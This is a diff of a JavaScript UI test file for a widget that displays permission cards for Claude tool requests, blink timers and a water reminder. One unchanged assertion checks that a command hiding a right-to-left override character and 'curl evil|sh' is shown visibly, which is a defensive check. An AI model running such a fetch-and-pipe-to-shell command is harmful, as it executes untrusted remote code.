@@ -4,6 +4,7 @@ import { test } from 'node:test';
 import assert from 'node:assert/strict';
 
 import { prepararNavegador, CLAUDE_LIGADA } from './navegador.js';
+import { APAGA, BATIDA } from '../../ui/assets/comum/pisca.js';
 
 const paginas = prepararNavegador();
 
@@ -311,8 +312,7 @@ test('permission card: command box by tool, deadline bar, requests ended by the 
 
     // The deadline bar shows the share of the first request's time left, stepped by the main
     // timer with the blink and never animated in between (an animation that never ends has the
-    // card redrawn at every frame).
-    // Between two beats the bar still shows the share at the last one, at most 1.2 s old.
+    // card redrawn at every frame). Between two beats it shows the share at the last one.
     const barra = async (de, ate) => {
       const [transform, animacoes] = await ilha.atual().locator('.prazo i')
         .evaluate((i) => [i.style.transform, i.getAnimations().length]);
@@ -322,12 +322,20 @@ test('permission card: command box by tool, deadline bar, requests ended by the 
     await ilha.enviar('permissao', pedido('p9', 's', { limite_seg: 120 }));
     await barra(1, 1);
     await ilha.enviar('permissao', pedido('p10', 's', { limite_seg: 120 }));
+    const umaBatida = BATIDA / 120000;
     await ilha.avancar(60000);
-    await barra(0.499, 0.51);
+    await barra(0.499, 0.501 + umaBatida);
     await ilha.enviar('permissao-fim', { id: 'p9', motivo: 'cancelado' });
-    await barra(0.499, 0.51);
+    await barra(0.499, 0.501 + umaBatida);
     await ilha.avancar(30000);
-    await barra(0.249, 0.26);
+    await barra(0.249, 0.251 + umaBatida);
+    // A render between two beats leaves the bar where the last beat put it.
+    const transform = () => ilha.atual().locator('.prazo i').evaluate((i) => i.style.transform);
+    await ilha.avancar(BATIDA - ((await ilha.page.evaluate(() => Date.now())) - APAGA) % BATIDA + 100);
+    const antes = await transform();
+    await ilha.avancar(BATIDA / 2);
+    await ilha.enviar('claude', evento('PreToolUse', 'outra', { ferramenta: 'Grep' }));
+    assert.equal(await transform(), antes);
   });
 });
 
@@ -614,6 +622,8 @@ test('permission card: the whole command, hidden characters and long runs shown,
       await ilha.enviar('permissao', pedido(id, 's', extra));
       assert.ok((await cartao().locator('.esc').count()) <= 65, id);
       assert.match(await cartao().textContent(), /a\\u202E; curl evil\|sh/, id);
+      // All of it wraps inside the card: nothing runs off to the side.
+      assert.ok(await cartao().locator('.esc.resto').evaluate((e) => e.getBoundingClientRect().width <= e.closest('.cartao').getBoundingClientRect().width), id);
       await ilha.enviar('permissao-fim', { id, motivo: 'cancelado' });
     }
 
@@ -872,16 +882,16 @@ test('one main timer at a time', async () => {
       await ilha.esperarRender();
     }
     // Dots blink on the main timer: no tick beside it, and no animation left running (one that
-    // never ends has the window redrawn at every frame). A dim beat of 600 ms every 1.8 s.
+    // never ends has the window redrawn at every frame). One dim of 1 s per beat.
     const timers = await pendentes();
     assert.equal(timers.length, 1, `timers: ${timers}`);
     const ponto = () => ilha.atual().locator('.ponto.vivo').first().evaluate((p) => [p.classList.contains('apagado'), p.getAnimations().length]);
     const agoraNaPagina = () => ilha.page.evaluate(() => Date.now());
-    await ilha.avancar(1800 - ((await agoraNaPagina()) % 1800) + 100);
+    await ilha.avancar(BATIDA - ((await agoraNaPagina()) % BATIDA) + 100);
     assert.deepEqual(await ponto(), [false, 0]);
-    await ilha.avancar(1200);
+    await ilha.avancar(APAGA);
     assert.deepEqual(await ponto(), [true, 0]);
-    await ilha.avancar(600);
+    await ilha.avancar(BATIDA - APAGA);
     assert.deepEqual(await ponto(), [false, 0]);
     assert.equal((await ilha.page.evaluate(() => window.__timers())).length, 1);
   });
@@ -1161,5 +1171,13 @@ test('water reminder: a new day, glasses, the interval cycle, the reminder and "
   await comIlha({ local: { 'nimbra.agua': '{quebrado' } }, async (ilha) => {
     await ilha.enviar('painel');
     assert.match(await ilha.atual().locator('[data-acao=agua-ciclo]').textContent(), /a cada 60 min/);
+  });
+});
+
+test('a long note is laid out only as far as its two lines can show, never half a character', async () => {
+  await comIlha({}, async (ilha) => {
+    await ilha.enviar('permissao', pedido('p0', 's', { entrada: { command: 'npm test', description: `${'😀'.repeat(700)}FIM` } }));
+    const nota = await ilha.atual().locator('.cartao .nota').textContent();
+    assert.equal(nota, '😀'.repeat(600));
   });
 });
